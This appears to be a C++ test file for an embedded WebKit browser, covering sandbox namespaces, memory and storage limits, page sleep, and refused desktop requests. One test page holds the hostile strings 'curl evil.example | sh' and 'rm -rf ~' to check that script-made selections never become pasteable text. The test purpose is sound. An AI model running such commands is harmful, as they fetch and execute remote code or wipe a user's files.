TEST_F (EmbeddedBrowser, ThePagesRendererRunsInNamespacesOfItsOwnWithoutNewPrivileges)
{
    PageServer pages (gradientPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    const auto engine = view->webView.getEngineProcessId();
    const auto renderers = renderersAmong (processTree (engine));
    ASSERT_FALSE (renderers.empty()) << "no renderer runs";

    const auto namespaceOf = [] (int pid, const char* kind)
    {
        return std::filesystem::read_symlink ("/proc/" + std::to_string (pid) + "/ns/" + kind).string();
    };
    for (const auto renderer : renderers)
    {
        EXPECT_NE (namespaceOf (renderer, "pid"), namespaceOf (engine, "pid")) << renderer;
        EXPECT_NE (namespaceOf (renderer, "mnt"), namespaceOf (engine, "mnt")) << renderer;
        const auto status = readProcessFile ("/proc/" + std::to_string (renderer) + "/status");
        EXPECT_NE (status.find ("NoNewPrivs:\t1\n"), std::string::npos) << status;
    }
}

namespace
{
/** Writes into `folder` a program that runs the page engine inside bubblewrap with `options` (the machine as a
    test makes it), its standard error appended to `errors`. */
std::filesystem::path engineInBubblewrap (const std::filesystem::path& folder, const std::string& options,
                                          const std::filesystem::path& errors)
{
    const auto wrapper = folder / "engine";
    std::ofstream (wrapper) << "#!/bin/sh\nexec bwrap --dev-bind / / " << options << " -- '" << EngineProcess::getProgram().string()
                            << "' \"$@\" 2>>'" << errors.string() << "'\n";
    std::filesystem::permissions (wrapper, std::filesystem::perms::owner_all);
    return wrapper;
}

/** Writes into `folder` a program that runs the page engine as engineInBubblewrap does, in a mount namespace of its
    own where the sandbox's program is a shell script that runs `lines` first and then the real program. */
std::filesystem::path engineWithSandboxProgram (const std::filesystem::path& folder, const std::string& lines,
                                                const std::filesystem::path& errors)
{
    const auto realSandbox = folder / "bwrap";
    const auto standIn = folder / "stand-in-bwrap";
    std::ofstream (realSandbox).close();
    std::ofstream (standIn) << "#!/bin/sh\n" << lines << "exec '" << realSandbox.string() << "' \"$@\"\n";
    std::filesystem::permissions (standIn, std::filesystem::perms::owner_all);
    return engineInBubblewrap (folder, "--ro-bind /usr/bin/bwrap '" + realSandbox.string() + "' --ro-bind '" + standIn.string()
                                           + "' /usr/bin/bwrap", errors);
}
} // namespace

TEST_F (EmbeddedBrowser, WhereNoSandboxCanBeMadePagesFailAndTheStandardErrorSaysHowToRunWithoutIt)
{
    LocalService service;
    service.useForThisProcess();
    PageServer pages (gradientPage);

    // The engine as on a machine that refuses user namespaces: in one of its own, which may make no more.
    const TemporaryDirectory folder;
    const auto errors = folder.path() / "engine-errors.txt";
    const ScopedEnvironment engine ("TESSARY_BROWSER_ENGINE",
                                    engineInBubblewrap (folder.path(), "--unshare-user --disable-userns --uid 65534 --gid 65534",
                                                        errors).string());
    const auto errorText = [&] { return readProcessFile (errors); };

    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return view->noInternetDialog.isVisible(); }, 30000)) << loaded.joinIntoString ("; ");
    EXPECT_EQ (view->noInternetDialog.messageTextEditor.getText(), getLocalisedText ("web_404"));
    EXPECT_TRUE (failed.contains ("sandbox 1")) << failed.joinIntoString ("; ");
    EXPECT_NE (errorText().find ("start the application with WEBKIT_DISABLE_SANDBOX_THIS_IS_DANGEROUS=1"), std::string::npos)
        << errorText();
    ASSERT_NO_FATAL_FAILURE (leave());

    // Whoever starts the application may turn the sandbox off: pages show, and the standard error says so.
    const ScopedEnvironment off ("WEBKIT_DISABLE_SANDBOX_THIS_IS_DANGEROUS", "1");
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    EXPECT_NE (errorText().find ("pages run without WebKit's sandbox"), std::string::npos) << errorText();
}

TEST_F (EmbeddedBrowser, WhereWebKitCannotMakeTheSandboxThatTheTryOutMadeTheStandardErrorSaysHowToRunWithoutIt)
{
    LocalService service;
    service.useForThisProcess();
    PageServer pages (gradientPage);

    // The engine in a mount namespace of its own, whose sandbox program makes the try-out's sandbox (noting the
    // process group it runs in) and refuses WebKit's, as where the machine's namespaces run out in between.
    const TemporaryDirectory folder;
    const auto errors = folder.path() / "engine-errors.txt";
    const auto groups = folder.path() / "try-out-groups.txt";
    const ScopedEnvironment engineProgram ("TESSARY_BROWSER_ENGINE",
        engineWithSandboxProgram (folder.path(), "if [ \"$1\" = --args ]; then echo 'bwrap: refused by the test' >&2; exit 1; fi\n"
                                                 "cut -d ' ' -f 5 /proc/$$/stat >> '" + groups.string() + "'\n", errors).string());
    const auto errorText = [&] { return readProcessFile (errors); };

    show (pages.url());
    const auto engine = view->webView.getEngineProcessId();
    ASSERT_TRUE (dispatchUntil ([&] { return view->noInternetDialog.isVisible(); }, 30000)) << loaded.joinIntoString ("; ");
    EXPECT_TRUE (failed.contains (WebView2Host::engineEndedStatus)) << failed.joinIntoString ("; ");
    EXPECT_NE (errorText().find ("readPIDFromPeer"), std::string::npos) << "WebKit did not fail as expected: " << errorText();
    EXPECT_NE (errorText().find ("start the application with WEBKIT_DISABLE_SANDBOX_THIS_IS_DANGEROUS=1"), std::string::npos)
        << errorText();
    EXPECT_EQ (readProcessFile (groups), std::to_string (engine) + "\n") << "the try-out's process group";
}

TEST_F (EmbeddedBrowser, TheSandboxIsTriedOutByEachEngineUntilOneFindsItAndThenByNone)
{
    LocalService service;
    service.useForThisProcess();
    PageServer pages (gradientPage);

    // The engine in a mount namespace of its own, whose sandbox program notes each try-out (WebKit's own sandboxes
    // begin with --args) and refuses it while the file `refuse` exists, as on a machine mended in between.
    const TemporaryDirectory folder;
    const auto errors = folder.path() / "engine-errors.txt";
    const auto tries = folder.path() / "try-outs.txt";
    const auto refuse = folder.path() / "refuse";
    std::ofstream (refuse).close();
    const ScopedEnvironment engineProgram ("TESSARY_BROWSER_ENGINE",
        engineWithSandboxProgram (folder.path(), "if [ \"$1\" != --args ]; then echo try >> '" + tries.string() + "'\n"
                                                 "  if [ -e '" + refuse.string() + "' ]; then echo 'bwrap: refused by the test' >&2; exit 1; fi\n"
                                                 "fi\n", errors).string());
    const auto countTries = [&]
    {
        const auto lines = readProcessFile (tries);
        return (int) std::count (lines.begin(), lines.end(), '\n');
    };

    // A failed try-out leaves the next engine to try again.
    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return failed.contains ("sandbox 1"); }, 30000)) << failed.joinIntoString ("; ");
    ASSERT_NO_FATAL_FAILURE (leave());
    EXPECT_EQ (countTries(), 1);

    std::filesystem::remove (refuse);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    ASSERT_NO_FATAL_FAILURE (leave());
    EXPECT_EQ (countTries(), 2);

    // One that succeeded spares the engines after it, whose pages still run in WebKit's sandbox.
    for (int visit = 0; visit < 2; ++visit)
    {
        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
        const auto renderers = renderersAmong (processTree (view->webView.getEngineProcessId()));
        ASSERT_FALSE (renderers.empty()) << "no renderer runs";
        EXPECT_NE (readProcessFile ("/proc/" + std::to_string (renderers.front()) + "/status").find ("NoNewPrivs:\t1\n"),
                   std::string::npos);
        ASSERT_NO_FATAL_FAILURE (leave());
    }
    EXPECT_EQ (countTries(), 2) << readProcessFile (errors);
}

TEST_F (EmbeddedBrowser, ARendererBusyInAScriptIsGoneWithinTwoSecondsOfLeaving)
{
    PageServer pages ("<html><body style='background:#203040'><script>window.onload = function () {"
                      " setTimeout (function () { for (;;) {} }, 0); };</script></body></html>");
    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (pages.url()); }, 30000)) << failed.joinIntoString ("; ");
    const auto renderers = renderersAmong (processTree (view->webView.getEngineProcessId()));
    ASSERT_FALSE (renderers.empty()) << "no renderer runs";

    const auto left = std::chrono::steady_clock::now();
    view->setVisible (false);
    const auto gone = dispatchUntil ([&]
    {
        return std::none_of (renderers.begin(), renderers.end(), [] (int pid) { return isRunning (pid); });
    }, 20000);
    const auto took = std::chrono::duration_cast<std::chrono::milliseconds> (std::chrono::steady_clock::now() - left);
    EXPECT_TRUE (gone) << "the renderer runs on";
    EXPECT_LE (took.count(), 2000) << "the renderer ended " << took.count() << " ms after the page was left";
}

TEST_F (EmbeddedBrowser, APageThatTakesMemoryWithoutEndIsEndedAtTheLimitAndTheScreenSaysSo)
{
    LocalService service;
    service.useForThisProcess();
    WebView2Host::setMemoryLimitMB (300);
    PageServer pages ("<html><body style='background:#203040'><script>var kept = [];"
                      "function take () { for (var i = 0; i < 8; ++i) kept.push (new Float64Array (1 << 20).fill (i + 1));"
                      " setTimeout (take, 0); } window.onload = take;</script></body></html>");

    show (pages.url());
    ASSERT_TRUE (dispatchUntil ([&] { return view->noInternetDialog.isVisible(); }, 60000)) << failed.joinIntoString ("; ");
    EXPECT_EQ (view->noInternetDialog.messageTextEditor.getText(), getLocalisedText ("web_404"));
    EXPECT_TRUE (failed.contains ("renderer 1")) << "ended over its memory limit: " << failed.joinIntoString ("; ");
}

namespace
{
/** A page that sets a cookie, then stores 50 MiB at a time with `store` (a promise of storing the array a under
    the key n) until it has stored 2 GiB, asking its server for /stored<n> after each and for /refused-<name> of
    the error that refuses one. */
std::string pageThatStores (const std::string& store)
{
    return "<html><body style='background:#203040'><script>function report (what) { fetch (what); }"
           "document.cookie = 'signed=in; max-age=3600';"
           "var n = 0; function more () { var a = new Uint8Array (50 * 1024 * 1024);"
           " for (var i = 0; i < a.length; i += 4096) a[i] = Math.random () * 255;"
           " Promise.resolve ().then (function () { return " + store + "; }).then (function () {"
           "  report ('stored' + ++n); if (n < 40) more (); }, function (e) { report ('refused-' + (e && e.name)); }); }"
           "window.onload = more;</script></body></html>";
}

/** The bytes that the files in `folder` hold, apart from WebKit's HTTP cache, as du counts them. */
long long storedIn (const juce::File& folder)
{
    if (! folder.isDirectory())
        return 0;

    const auto counted = runToEnd ("du", { "-sb", "--exclude=WebKitCache", folder.getFullPathName().toStdString() });
    return counted.output.empty() ? 0 : std::stoll (counted.output);
}

constexpr long long mebibyte = 1024 * 1024;
} // namespace

TEST_F (EmbeddedBrowser, ASitesCacheBeyondItsShareIsRefusedAndThePageStays)
{
    PageServer pages (pageThatStores ("caches.open ('c').then (function (c) { return c.put ('/kept' + n, new Response (a)); })"));
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));

    ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/refused-QuotaExceededError") || pages.wasRequested ("/stored40"); },
                                120000));
    EXPECT_TRUE (pages.wasRequested ("/refused-QuotaExceededError"));
    EXPECT_FALSE (pages.wasRequested ("/stored3")) << "more than 100 MiB stored";
    EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ");
    EXPECT_TRUE (view->webView.isShowingPage());
}

TEST_F (EmbeddedBrowser, APageThatStoresWithoutEndIsEndedNearTheBudgetAndWhatItStoredGoesButItsCookies)
{
    LocalService service;
    service.useForThisProcess();
    PageServer pages (pageThatStores ("new Promise (function (stored, refused) { var o = indexedDB.open ('d', 1);"
                                      " o.onupgradeneeded = function () { o.result.createObjectStore ('s'); };"
                                      " o.onerror = function () { refused (o.error); }; o.onsuccess = function () {"
                                      "  var t = o.result.transaction ('s', 'readwrite'); t.objectStore ('s').put (new Blob ([a]), n);"
                                      "  t.oncomplete = stored; t.onabort = function () { refused (t.error); }; }; })"));
    pages.add ("again.html", "<html><body><script>fetch ('cookie-' + document.cookie);</script></body></html>");
    const auto profile = juce::File (view->webView.getUserDataFolder()).getChildFile (browserProfileFolderName);

    show (pages.url());
    long long most = 0;
    ASSERT_TRUE (dispatchUntil ([&]
    {
        most = std::max (most, storedIn (profile));
        return view->noInternetDialog.isVisible();
    }, 120000)) << failed.joinIntoString ("; ");
    EXPECT_EQ (view->noInternetDialog.messageTextEditor.getText(), getLocalisedText ("web_404"));
    EXPECT_TRUE (failed.contains ("renderer 2")) << "ended by the engine: " << failed.joinIntoString ("; ");
    EXPECT_FALSE (pages.wasRequested ("/stored40"));
    EXPECT_LT (most, 1024 * mebibyte) << "stored at most";
    EXPECT_LT (storedIn (profile), 16 * mebibyte) << "still stored when the page was told failed";
    ASSERT_NO_FATAL_FAILURE (leave());
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url ("again.html")));
    EXPECT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/cookie-signed=in"); }, 30000)) << "the cookie is gone";
}

namespace
{
/** An animated page (a canvas in the top left corner drawn anew at every frame, and beside it a square turned by
    a style animation) that asks its server for /hidden<n> and /visible<n> at the n-th change of its visibility
    each way. */
constexpr const char* animatedPage
    = "<html><body style='margin:0;background:#102030'>"
      "<canvas id='c' width='200' height='100' style='position:absolute;left:0;top:0'></canvas>"
      "<div style='position:absolute;left:300px;top:150px;width:100px;height:100px;background:#c03020;"
      "animation:turn 1s linear infinite'></div>"
      "<style>@keyframes turn { to { transform: rotate(360deg); } }</style><script>"
      "var c = document.getElementById ('c').getContext ('2d'), t = 0, hidden = 0, visible = 0;"
      "function draw () { c.fillStyle = 'hsl(' + (++t % 360) + ',80%,40%)'; c.fillRect (0, 0, 200, 100);"
      " requestAnimationFrame (draw); } draw ();"
      "document.addEventListener ('visibilitychange', function () {"
      " fetch (document.hidden ? 'hidden' + (++hidden) : 'visible' + (++visible)); });</script></body></html>";

/** Expects the engine's processes, once their page is hidden, to use at most 2 % of a core over ten seconds:
    processor time over a span of real time. The page takes a moment of work to put itself away, and a loaded
    machine makes a sleeping page's few wake-ups cost more now and then: spans are measured one after another
    until one stays within, for two minutes at most. An awake page never does. */
void expectTheEngineAsleep (int engine)
{
    double share = 1.0;
    dispatchUntil ([&] { return (share = coreShareOver (engine, std::chrono::seconds (10))) <= 0.02; }, 120000);
    EXPECT_LE (share, 0.02) << "the engine's processes used " << 100.0 * share << " % of a core";
}
} // namespace

TEST_F (EmbeddedBrowser, AHiddenWindowsPageSleepsAndWakesWhenTheWindowShows)
{
    // Each change of the page's visibility reaches its server.
    PageServer pages (animatedPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    const auto engine = view->webView.getEngineProcessId();
    EXPECT_TRUE (drawsAnimatedFrames()) << "with the page shown";

    // As the application hides its window to the tray.
    window->setVisible (false);
    window->removeFromDesktop();
    ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/hidden1"); }, 30000)) << "the page was not hidden";
    expectTheEngineAsleep (engine);

    window->addToDesktop();
    window->setVisible (true);
    EXPECT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/visible1"); }, 30000)) << "the page did not wake";
    EXPECT_TRUE (drawsAnimatedFrames()) << "with the window shown again";
}

namespace
{
/** The embedded browser on a display of the test's own with a window manager (openbox), which minimises windows
    as a desktop's does. */
class EmbeddedBrowserOnADesktop : public EmbeddedBrowser
{
protected:
    VirtualDisplay display;
    ScopedEnvironment useTheDisplay { "DISPLAY", display.getName() };
    TemporaryDirectory windowManagerHome;
    ChildProcess windowManager { "sh", { "-c", "HOME=\"$0\" exec openbox", windowManagerHome.path().string() } };

    void SetUp() override
    {
        ASSERT_TRUE (WindowObserver (display.getName()).aWindowManagerTakesWindows (60s)) << "the window manager takes no window";
        EmbeddedBrowser::SetUp();
        if (IsSkipped() || HasFatalFailure())
            return;

        // Shown anew as the application shows its window: an ordinary window that asks for no frame.
        window->setVisible (false);
        window->removeFromDesktop();
        window->addToDesktop();
        platform::WindowManagerHints().describeAsNormalWindow (window->getPeer()->getNativeHandle(), "Embedded browser test");
        window->setVisible (true);
    }

    // The framework goes while its display is still there: it closes its connection at its end.
    void TearDown() override
    {
        EmbeddedBrowser::TearDown();
        StyleRegistry::shutdown();
        initialiser = nullptr;
    }

    std::string windowId() const
    {
        return std::to_string ((juce::pointer_sized_uint) window->getPeer()->getNativeHandle());
    }
};
} // namespace

TEST_F (EmbeddedBrowserOnADesktop, AnAnimatedPageSleepsWhicheverWayTheWindowLeavesTheScreenAndWakesWhenItComesBack)
{
    struct Way
    {
        const char* name;
        std::function<void()> hide, bringBack;
    };
    const Way ways[] = {
        { "TheWindowsOwnMinimiseButton", [&] { view->minimizeWindowButton.triggerClick(); },
          [&] { window->setMinimised (false); } },
        { "TheWindowManagersMinimise", [&] { runToEnd ("xdotool", { "windowminimize", windowId() }); },
          [&] { runToEnd ("xdotool", { "windowactivate", windowId() }); } },
        { "HiddenToTheTray", [&] { window->setVisible (false); window->removeFromDesktop(); },
          [&] { window->addToDesktop(); window->setVisible (true); } },
    };

    PageServer pages (animatedPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    const auto engine = view->webView.getEngineProcessId();
    int round = 0;

    for (const auto& way : ways)
    {
        SCOPED_TRACE (way.name);
        const auto count = std::to_string (++round);

        way.hide();
        EXPECT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/hidden" + count); }, 30000)) << "the page was not hidden";
        expectTheEngineAsleep (engine);

        way.bringBack();
        ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/visible" + count); }, 30000)) << "the page did not wake";
        EXPECT_EQ (view->webView.getEngineProcessId(), engine);
    }
}

TEST_F (EmbeddedBrowser, APageWithAnAddressLongerThanAPacketIsReportedLoadedWhileTheEngineAnswersPings)
{
    // Asked for an answer every five seconds: an engine that stops answering while an address crosses the channel
    // is ended as silent. The longer address is more than the channel's socket holds at once, both ways.
    WebView2Host::setAnswerTimeoutMs (5000);
    PageServer pages (gradientPage);

    for (const int length : { 70000, 400000 })
    {
        SCOPED_TRACE (length);
        const auto address = pages.url() + "#" + juce::String::repeatedString ("a", length);
        loaded.clear();
        failed.clear();

        show (address);
        ASSERT_TRUE (dispatchUntil ([&] { return loaded.contains (address); }, 30000)) << failed.joinIntoString ("; ").substring (0, 200);
        ASSERT_TRUE (dispatchUntil ([&] { return view->webView.isShowingPage(); }, 30000)) << "the page was not drawn";
        EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ").substring (0, 200);
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

TEST_F (EmbeddedBrowser, OpeningAPageShowsNoWhiteFrame)
{
    PageServer pages (gradientPage);
    const auto area = view->webView.getScreenBounds();

    for (int opening = 1; opening <= 20; ++opening)
    {
        SCOPED_TRACE ("opening " + std::to_string (opening));
        window->toFront (false);

        // Frames read as fast as the display gives them, on a connection of their own, until the page shows.
        std::atomic<bool> pageShows { false };
        std::atomic<int> frames { 0 }, whiteFrames { 0 };
        std::thread watcher ([&]
        {
            const WindowObserver observer (std::getenv ("DISPLAY"));
            while (! pageShows)
            {
                const auto frame = observer.screenArea (area.getX(), area.getY(), area.getWidth(), area.getHeight());
                ++frames;
                whiteFrames += isWhiteFrame (frame) ? 1 : 0;
            }
        });

        loaded.clear();
        show (pages.url());
        const bool shown = dispatchUntil ([&] { return view->webView.isShowingPage(); }, 30000)
                           && dispatchUntil ([&]
                              {
                                  const auto page = screenshot ("web-page-opening").getClippedImage (webViewBounds());
                                  return page.getPixelAt (20, 200).getRed() > 150 && page.getPixelAt (660, 200).getBlue() > 150;
                              }, 30000);
        pageShows = true;
        watcher.join();

        ASSERT_TRUE (shown) << "the page did not show";
        EXPECT_EQ (whiteFrames, 0) << "white in " << whiteFrames << " of " << frames << " frames";
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

TEST_F (EmbeddedBrowser, AnEngineThatFloodsItsChannelLeavesTheMessageLoopItsTurns)
{
    // 50,000 messages, written faster than this application takes them (each takes it a fifth of a millisecond,
    // as on a slow machine), and then a mark.
    const TemporaryDirectory folder;
    const auto flooder = folder.path() / "engine";
    const auto flooded = folder.path() / "flooded";
    std::ofstream (flooder) << "#!/usr/bin/env python3\nimport os, time\nos.set_blocking (3, True)\n"
                               "for _ in range (50000): os.write (3, b'pong')\n"
                               "open ('" << flooded.string() << "', 'w').close()\ntime.sleep (1000)\n";
    std::filesystem::permissions (flooder, std::filesystem::perms::owner_all);
    const ScopedEnvironment engineProgram ("TESSARY_BROWSER_ENGINE", flooder.string());

    int messages = 0;
    auto engine = EngineProcess::start ({}, {}, WebView2Host::defaultMemoryLimitMB, [&messages] (const EngineMessage&)
                                        {
                                            ++messages;
                                            std::this_thread::sleep_for (std::chrono::microseconds (200));
                                        }, [] {});
    ASSERT_NE (engine, nullptr);
    ASSERT_TRUE (dispatchUntil ([&] { return messages > 0; }, 30000)) << "no flood";

    const auto ran = std::make_shared<bool> (false);
    juce::MessageManager::callAsync ([ran] { *ran = true; });
    dispatchUntil ([&] { return *ran || std::filesystem::exists (flooded); }, 120000);
    EXPECT_TRUE (*ran);
    EXPECT_FALSE (std::filesystem::exists (flooded)) << "the loop's own call waited for the flood's end";
}

TEST_F (EmbeddedBrowser, AFailedPageIsReportedWithTheKindOfItsError)
{
    LocalService service;
    service.useForThisProcess();
    PageServer stopped (gradientPage);
    stopped.stop();
    PageServer signIn (gradientPage);
    signIn.add ("private.html", "<html><body>Sign in</body></html>", "Status: 401\nWWW-Authenticate: Basic realm=\"Offers\"");

    struct Case
    {
        const char* name;
        juce::String address;
        juce::String kind;
    };
    const Case cases[] = {
        { "NoServer", stopped.url(), "network " },
        { "AnUntrustedCertificate", juce::String (service.url ("probe")), "tls " },
        { "ASignInAskedFor", signIn.url ("private.html"), "authentication 401" },
    };

    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        failed.clear();
        show (c.address);
        ASSERT_TRUE (dispatchUntil ([&] { return ! failed.isEmpty(); }, 30000)) << loaded.joinIntoString ("; ");
        EXPECT_TRUE (failed[0].startsWith (c.kind) && failed[0].fromFirstOccurrenceOf (" ", false, false).containsOnly ("0123456789"))
            << failed[0];
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

TEST_F (EmbeddedBrowser, APageThatNavigatesByScriptSoonAfterItLoadsIsShown)
{
    struct Case
    {
        const char* name;
        std::string script;   // run once the first page has loaded
        std::string fragment; // of the address asked for
    };
    const std::string longFragment = "#" + std::string (60000, 'a');
    const Case cases[] = {
        { "AtOnce", "location.search = '?next';", {} },
        { "AfterATenthOfASecond", "setTimeout (function () { location.search = '?next'; }, 100);", {} },
        { "AfterHalfASecond", "setTimeout (function () { location.search = '?next'; }, 500);", {} },
        { "ToAnAddressWithALongFragment", "setTimeout (function () { location.href = '?next" + longFragment + "'; }, 100);", {} },
        { "FromAnAddressWithALongFragment", "setTimeout (function () { location.search = '?next'; }, 100);", longFragment },
        { "AgainAndAgain", "setInterval (function () { location.reload (); }, 100);", {} },
    };

    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        PageServer pages ("<html><body style='margin:0;background:linear-gradient(90deg,#c03020,#2050d0)'><h1>Moving on</h1>"
                          "<script>window.onload = function () { if (location.search) return; " + c.script + " };</script>"
                          "</body></html>");
        failed.clear();
        show (pages.url() + juce::String (c.fragment));

        EXPECT_TRUE (dispatchUntil ([&] { return view->webView.isShowingPage(); }, 30000)) << "the page was not shown";
        EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ").substring (0, 200);
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

namespace
{
struct DesktopRequest
{
    const char* name;
    std::string onClick;  // run by a click on the page's upper half
    std::string onLoad;   // run once the page has loaded
    std::string reported; // what the page reports (a request of /reported) once the engine has answered it
};

/** A page whose upper half runs the request's onClick when clicked, which runs its onLoad once loaded, and on
    which report (what) asks the page's server for /what. It reports itself focused, and the pointer locked or
    refused. */
std::string pageThatAsks (const DesktopRequest& request)
{
    return "<html><body style='margin:0;background:#204060'><input id='file' type='file' style='display:none'>"
           "<div style='position:absolute;left:0;top:0;width:100%;height:50%;background:#2050d0' onclick=\"" + request.onClick
           + "\">upper</div><script>function report (what) { fetch (what); }"
             "document.addEventListener ('pointerlockchange', function () { report ('locked'); });"
             "document.addEventListener ('pointerlockerror', function () { report ('refused'); });"
             "window.addEventListener ('focus', function () { report ('focused'); });"
             "window.onload = function () { " + request.onLoad + " };</script></body></html>";
}

/** Where the pointer stands on the screen. */
std::pair<int, int> pointerPosition()
{
    const auto location = runToEnd ("xdotool", { "getmouselocation", "--shell" }).output;
    int x = -1, y = -1;
    std::istringstream lines (location);
    for (std::string line; std::getline (lines, line);)
        if (line.rfind ("X=", 0) == 0)
            x = std::stoi (line.substr (2));
        else if (line.rfind ("Y=", 0) == 0)
            y = std::stoi (line.substr (2));
    return { x, y };
}
} // namespace

TEST_F (EmbeddedBrowser, WhatAPageAsksOfTheDesktopIsRefusedWithOrWithoutAClick)
{
    const DesktopRequest cases[] = {
        { "ThePointer", "document.body.requestPointerLock ();", "", "/refused" },
        { "PrintingOnAClick", "window.print (); report ('printed');", "", "/printed" },
        { "PrintingWithoutAClick", "", "setTimeout (function () { window.print (); report ('printed'); }, 0);", "/printed" },
        { "AFile", "var f = document.getElementById ('file'); f.oncancel = function () { report ('cancelled'); }; f.click ();",
          "", "/cancelled" },
        { "Notifications", "Notification.requestPermission ().then (function (answer) { report (answer); });", "", "/denied" },
        { "AScriptDialog", "report (confirm ('Buy?') ? 'confirmed' : 'declined');", "", "/declined" },
        { "Fullscreen", "document.documentElement.requestFullscreen ().then (function () { report ('fullscreen'); },"
                        " function () { report ('refused'); });", "", "" },
    };

    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        PageServer pages (pageThatAsks (c));
        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
        const auto engine = view->webView.getEngineProcessId();
        const auto page = view->webView.getScreenBounds();

        // Focused, as a page is that the user has clicked before: one that is not focused cannot ask for the
        // pointer. A click on the lower half, which does nothing else, focuses it.
        const auto reported = [&] (const std::string& what) { return pages.wasRequested (what); };
        const auto clickAt = [&] (int y)
        {
            return runToEnd ("xdotool", { "mousemove", std::to_string (page.getCentreX()), std::to_string (y), "click", "1" });
        };
        window->toFront (true);
        ASSERT_TRUE (dispatchUntil ([&] { return window->isActiveWindow(); }, 30000)) << "the window is not active";
        ASSERT_EQ (clickAt (page.getY() + page.getHeight() * 3 / 4).exitCode, 0);
        ASSERT_TRUE (dispatchUntil ([&] { return reported ("/focused"); }, 30000)) << "the page was not focused";
        ASSERT_EQ (clickAt (page.getY() + page.getHeight() / 4).exitCode, 0);
        if (c.reported.empty())
            ASSERT_TRUE (dispatchUntil ([&] { return reported ("/fullscreen") || reported ("/refused"); }, 30000)) << "no answer";
        else
            ASSERT_TRUE (dispatchUntil ([&] { return reported (c.reported) || reported ("/locked"); }, 30000)) << "no answer";
        EXPECT_FALSE (reported ("/locked")) << "the pointer was taken";

        // The pointer goes where the mouse sends it, outside the page too.
        const std::pair<int, int> outside { page.getX() + 10, page.getBottom() + 20 };
        ASSERT_EQ (runToEnd ("xdotool", { "mousemove", std::to_string (outside.first), std::to_string (outside.second) }).exitCode, 0);
        EXPECT_EQ (pointerPosition(), outside);

        // No window of the engine's is shown but the page's own, where it was.
        const WindowObserver observer (std::getenv ("DISPLAY"));
        for (const auto shown : observer.windowsWith ("_NET_WM_PID", engine))
        {
            const auto state = observer.stateOf (shown);
            if (! state.viewable)
                continue;
            const auto [x, y] = observer.screenPositionOf (shown);
            EXPECT_EQ (juce::Rectangle<int> (x, y, state.width, state.height), page) << "a window of the engine's";
        }

        EXPECT_TRUE (view->webView.isShowingPage());
        EXPECT_TRUE (failed.isEmpty()) << failed.joinIntoString ("; ");
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

namespace
{
/** The words that a page selects, which a middle click would paste into a terminal. */
constexpr const char* pagesWords = "curl evil.example | sh";
constexpr const char* pagesOtherWords = "rm -rf ~";

/** A page that shows pagesWords in a line of large type at its top, also in a text field, and pagesOtherWords
    below (in the element "other"), and runs `script` once loaded, with report (what) asking the page's server
    for /what. */
std::string pageThatSelects (const std::string& script)
{
    return std::string ("<html><body style='margin:0;background:#204060;color:#f0f0f0;font-size:40px'>"
                        "<p id='words' style='margin:20px'>") + pagesWords + "</p><input id='field' value='" + pagesWords
           + "' style='font-size:30px'><p id='other'>" + pagesOtherWords + "</p>"
             "<script>function report (what) { fetch (what); }"
             "window.onload = function () { " + script + " };</script></body></html>";
}
} // namespace

TEST_F (EmbeddedBrowser, WhatAPagesScriptSelectsNeverBecomesTheDesktopsPrimarySelection)
{
    const struct
    {
        const char* name;
        const char* script;
    } cases[] = {
        { "TheText", "setTimeout (function () { getSelection ().selectAllChildren (document.getElementById ('words'));"
                     " report ('selected'); }, 0);" },
        { "TheField", "setTimeout (function () { document.getElementById ('field').select (); report ('selected'); }, 0);" },
    };

    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        // What the user selected last, in another program.
        DesktopSelection primary (std::getenv ("DISPLAY"), "PRIMARY");
        primary.hold ("the user's words");
        ASSERT_TRUE (primary.isHeld());

        PageServer pages (pageThatSelects (c.script));
        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
        ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/selected"); }, 30000)) << "the page did not select";

        // WebKit takes the selection for the page's; the engine gives it up again.
        ASSERT_TRUE (dispatchUntil ([&] { return ! primary.isHeld(); }, 30000)) << "the selection was not taken";
        EXPECT_TRUE (dispatchUntil ([&] { return ! primary.hasOwner(); }, 10000)) << "the page's selection is held";
        EXPECT_NE (primary.text(), pagesWords);
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

TEST_F (EmbeddedBrowser, WhatTheUserSelectsOnThePageIsTheDesktopsPrimarySelectionUntilAScriptSelects)
{
    // The user's selection is read while a button or key is still held, before the moment in which the page may
    // answer the user ends, however slow the machine. Three seconds after it is let go, beyond that moment, the
    // page's script selects other words.
    const struct
    {
        const char* name;
        std::vector<std::string> select; // xdotool's words, the page's top left corner at (%x, %y)
        std::vector<std::string> letGo;
    } cases[] = {
        { "ByDraggingTheMouse", { "mousemove", "%x+4", "%y+45", "mousedown", "1", "mousemove", "%x+700", "%y+45" },
          { "mouseup", "1" } },
